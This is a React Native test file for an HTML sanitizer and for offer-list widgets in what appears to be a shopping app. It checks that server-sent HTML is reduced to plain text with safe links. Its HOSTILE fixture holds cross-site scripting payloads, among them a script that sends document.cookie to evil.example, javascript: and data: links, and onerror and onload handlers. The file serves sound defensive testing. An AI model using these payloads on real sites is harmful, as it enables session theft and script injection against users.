import { fireEvent, render, screen } from '@testing-library/react-native';
import { Text } from 'react-native';

import { setLauncher } from '@/core/services/launcher/appLauncher';
import { OfferModel } from '@/models/api/offer_model/OfferModel';
import { LinkedProduct } from '@/models/api/product_list/LinkedProduct';
import { LinkedProductsWidget } from '@/ui/widget/LinkedProductsWidget';
import { OffersWidget } from '@/ui/widget/OffersWidget';
import { OrderOffersWidget } from '@/ui/widget/OrderOffersWidget';

import { htmlToBlocks, safeLinkTarget } from '../safeHtml';
import { SafeHtmlText } from '../SafeHtmlText';

// What a hostile server (or an offer text someone typed into it) could send.
const HOSTILE = [
  '<script>fetch("https://evil.example/?c="+document.cookie)</script>',
  '<p onclick="steal()" style="position:fixed;inset:0;background:url(javascript:alert(1))">Buy 2 <b>get 1</b>',
  ' <a href="javascript:alert(2)">free</a> <a href=" JaVaScRiPt:alert(3)">now</a>',
  ' <a href="java\tscript:alert(4)">tab</a> <a href="data:text/html,<script>alert(5)</script>">data</a>',
  ' <a href="//evil.example/x">relative</a> <a href="https://lumo.example/offers?id=1" onmouseover="x()">details</a></p>',
  '<img src=x onerror="alert(6)"><svg onload="alert(7)"><text>svg text</text></svg>',
  '<style>*{display:none}</style><iframe src="https://evil.example"></iframe>',
  '<noscript><p>no script</p></noscript><template><p>template</p></template>',
  '&lt;script&gt;alert(8)&lt;/script&gt;',
].join('');

function blockTexts(html: string): string[] {
  return htmlToBlocks(html).map(
    (block) => (block.marker ?? '') + block.spans.map((span) => span.text).join(''),
  );
}

describe('server HTML', () => {
  it('keeps only the text of a hostile fixture: no script, style, frame or handler survives', () => {
    const blocks = htmlToBlocks(HOSTILE);
    expect(blockTexts(HOSTILE)).toEqual([
      'Buy 2 get 1 free now tab data relative details',
      // An escaped tag is text, shown as it reads.
      '<script>alert(8)</script>',
    ]);
    const spans = blocks.flatMap((block) => block.spans);
    expect(spans.filter((span) => span.href !== undefined).map((span) => [span.text, span.href])).toEqual([
      ['details', 'https://lumo.example/offers?id=1'],
    ]);
    expect(JSON.stringify(blocks[0])).not.toMatch(
      /alert|steal|evil|onclick|onerror|position|svg text|template/,
    );
    expect(spans.find((span) => span.text === 'get 1')).toMatchObject({ bold: true });
    expect(blocks[1]?.spans).toEqual([{ text: '<script>alert(8)</script>' }]);
  });

  it.each([
    ['https://lumo.example/a', 'https://lumo.example/a'],
    ['  http://lumo.example  ', 'http://lumo.example'],
    ['HTTPS://LUMO.EXAMPLE', 'HTTPS://LUMO.EXAMPLE'],
    ['javascript:alert(1)', null],
    ['java\nscript:alert(1)', null],
    ['https://lumo.example/a b', null],
    ['data:text/html,hi', null],
    ['mailto:a@b.c', null],
    ['//evil.example', null],
    ['/relative', null],
    ['https://', null],
    [undefined, null],
  ])('a link to %j opens %j', (href, expected) => {
    expect(safeLinkTarget(href)).toBe(expected);
  });

  it.each([
    ['<p>One</p><p>Two<br>lines</p>', ['One', 'Two\nlines']],
    ['<ul><li>a</li><li>b</li></ul><ol><li>x</li><li>y</li></ol>', ['• a', '• b', '1. x', '2. y']],
    ['<h2>Title</h2>  plain   text\n here ', ['Title', 'plain text here']],
    ['<b>unclosed <i>tags', ['unclosed tags']],
    ['', []],
    ['</p></b>stray closers', ['stray closers']],
  ])('lays out %j as blocks', (html, expected) => {
    expect(blockTexts(html)).toEqual(expected);
  });

  it('draws the fixture as plain text: only the http link can be pressed, and it opens through the launcher', () => {
    const opened: string[] = [];
    setLauncher({ open: async (url) => (opened.push(url), true) });
    try {
      render(<SafeHtmlText html={HOSTILE} />);
      const pressable = screen.UNSAFE_getAllByType(Text).filter((text) => text.props.onPress !== undefined);
      expect(pressable.map((text) => text.props.children)).toEqual(['details']);
      fireEvent.press(screen.getByText(/free now/));
      fireEvent.press(screen.getByText('details'));
      expect(opened).toEqual(['https://lumo.example/offers?id=1']);
      expect(screen.queryByText(/evil|steal|svg text/)).toBeNull();
    } finally {
      setLauncher(null);
    }
  });
});

describe('offer lists', () => {
  const offer = (id: number) => new OfferModel(id, `<p>Offer <b>${id}</b></p>`, null);

  it.each([
    [[], 0, 0],
    [[offer(1)], 1, 0],
    [[offer(1), offer(2), offer(3)], 3, 2],
  ])('with %# offers: one row each and a divider between each two', (offers, rows, dividers) => {
    render(<OffersWidget items={offers} dividerWidth={130} />);
    if (rows === 0) {
      expect(screen.queryByTestId('offers')).toBeNull();
      return;
    }
    expect(screen.getAllByTestId(/^offers-\d+$/)).toHaveLength(rows);
    expect(screen.queryAllByTestId('custom-divider')).toHaveLength(dividers);
  });

  it('linked products draw their descriptions the same way', () => {
    render(
      <LinkedProductsWidget
        items={[new LinkedProduct('<i>bowl</i>'), new LinkedProduct('mat')]}
        dividerWidth={50}
      />,
    );
    expect(screen.getByTestId('linked-products-0-description')).toHaveTextContent('bowl');
    expect(screen.queryAllByTestId('custom-divider')).toHaveLength(1);
  });

  it('an order without offers shows no title and no lines', () => {
    const view = render(<OrderOffersWidget title="Offers" offers={[]} />);
    expect(view.toJSON()).toBeNull();
    view.rerender(<OrderOffersWidget title="Offers" offers={[offer(4)]} />);
    expect(screen.getByText('Offers')).toBeTruthy();
    expect(screen.getByTestId('order-offers-list-0-description')).toHaveTextContent('Offer 4');
  });
});
